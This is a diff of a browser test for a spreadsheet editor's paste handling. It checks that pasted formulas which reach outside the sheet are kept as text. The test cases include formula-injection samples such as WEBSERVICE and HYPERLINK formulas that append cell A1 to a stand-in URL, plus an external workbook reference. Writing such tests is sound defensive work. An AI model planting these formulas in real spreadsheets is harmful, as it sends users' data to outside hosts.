@@ -514,6 +514,9 @@ test('a pasted line is a formula, also with its line end, unless it reaches outs
   await page.evaluate(() => handle.setEditing(true));
   const hint = page.getByText('pasted as text');
   await press('Control+Home', 'ArrowRight');
+  await paste('-5', '<table><tr><td x:str>-5</td></tr></table>'); // was a text before
+  assert.equal(await active(), "B1: '-5");
+  assert.equal(await hint.count(), 0);
   await paste('=A1*10%\r\n');
   await page.locator('.xr-x', { hasText: /^5$/ }).waitFor();
   assert.equal(await hint.count(), 0);
@@ -525,10 +528,10 @@ test('a pasted line is a formula, also with its line end, unless it reaches outs
     '=WEBSERVICE("http://x/"&A1)',
     "='C:\\[Lương.xlsx]T1'!B2\n",
     '=HYPERLINK("http://x/"&A1;"50")',
+    '=A1&\rWEBSERVICE("http://x/")',
     '=A1*2\n=A1*3',
   ]) {
     await paste(text);
-    '=A1&\rWEBSERVICE("http://x/")',
     assert.equal(await active(), `B2: '${text.split('\n')[0]}`);
     await hint.waitFor();
   }
